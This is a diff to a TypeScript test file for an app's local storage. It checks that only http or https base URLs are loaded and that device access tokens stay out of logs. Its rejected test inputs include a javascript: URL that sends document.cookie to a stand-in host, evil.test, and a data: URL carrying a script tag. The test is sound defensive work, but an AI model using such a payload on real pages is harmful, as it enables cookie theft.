@@ -1,6 +1,7 @@
 import { beforeEach, describe, expect, it } from 'vitest';
 import { FakeCredentialStore, FakeDiagnosticOutput, FakeKeyValueStore } from '../platform/fake';
 import { LocalStorage } from './localStorage';
+import { RecordingLog } from '../services/recordingLog';
 import type { Order } from '../store/types';
 import {
   BASE_URL_KEY,
@@ -131,5 +132,58 @@ describe('LocalStorage: the device access token', () => {
     const failing = new LocalStorage(keyValueStore, { seal: () => Promise.reject(new Error('no key')), unseal: () => Promise.reject(new Error('no key')) }, output);
     await expect(failing.persistDeviceAccessToken(token)).rejects.toThrow('no key');
     expect(keyValueStore.writes).toEqual([]);
+  });
+
+  it.each([
+    ['javascript:fetch("//evil.test/"+document.cookie)//', null],
+    ['JAVASCRIPT:alert(1)', null],
+    ['data:text/html,<script>alert(1)</script>', null],
+    ['file:///sdcard/x', null],
+    ['pos.example.de', null],
+    ['https://pos.example.de', 'https://pos.example.de'],
+    ['http://192.168.1.20:8080', 'http://192.168.1.20:8080'],
+    ['', ''],
+  ])('loads the stored base URL %j as %j, with a warning in the app log for one that is no web address', async (stored, loaded) => {
+    const log = new RecordingLog();
+    const logged = new LocalStorage(keyValueStore, credentialStore, output, log);
+    keyValueStore.data.set(BASE_URL_KEY, JSON.stringify(stored));
+    await expect(logged.loadBaseUrl()).resolves.toBe(loaded);
+    expect(log.lines()).toEqual(
+      loaded === null ? ['warning The stored "@tavimo:baseUrl" is no http or https address; it is ignored. [Storage]'] : [],
+    );
+    expect(JSON.stringify(log.entries)).not.toContain(stored || 'never');
+  });
+
+  it.each<[string, (store: FakeKeyValueStore) => Promise<LocalStorage>, { token: string | null; unreadable: boolean }]>([
+    ['never stored', async () => new LocalStorage(keyValueStore, credentialStore, output, new RecordingLog()), { token: null, unreadable: false }],
+    ['erased by a reset', async () => {
+      await storage.persistDeviceAccessToken(null);
+      return new LocalStorage(keyValueStore, credentialStore, output, new RecordingLog());
+    }, { token: null, unreadable: false }],
+    ['sealed with a lost key', async () => {
+      await storage.persistDeviceAccessToken(token);
+      return new LocalStorage(keyValueStore, new FakeCredentialStore(), output, new RecordingLog());
+    }, { token: null, unreadable: true }],
+    ['corrupt', async (store) => {
+      store.data.set(DEVICE_ACCESS_TOKEN_KEY, `{"sealed":${token}`);
+      return new LocalStorage(keyValueStore, credentialStore, output, new RecordingLog());
+    }, { token: null, unreadable: true }],
+    ['of the wrong type', async (store) => {
+      store.data.set(DEVICE_ACCESS_TOKEN_KEY, '{"a":1}');
+      return new LocalStorage(keyValueStore, credentialStore, output, new RecordingLog());
+    }, { token: null, unreadable: true }],
+  ])('tells a device key that is %s apart', async (_case, prepare, expected) => {
+    const reader = await prepare(keyValueStore);
+    await expect(reader.readDeviceAccessToken()).resolves.toEqual(expected);
+  });
+
+  it('writes an unreadable device key to the app log, naming neither the stored text nor the token', async () => {
+    await storage.persistDeviceAccessToken(token);
+    const sealed = keyValueStore.data.get(DEVICE_ACCESS_TOKEN_KEY) ?? '';
+    const log = new RecordingLog();
+    await new LocalStorage(keyValueStore, new FakeCredentialStore(), output, log).readDeviceAccessToken();
+    expect(log.lines()).toEqual([`warning Could not read "${DEVICE_ACCESS_TOKEN_KEY}" from local storage. [Storage]`]);
+    expect(JSON.stringify(log.entries)).not.toContain(sealed.slice(12, 30));
+    expect(JSON.stringify(log.entries)).not.toContain('4711');
   });
 });
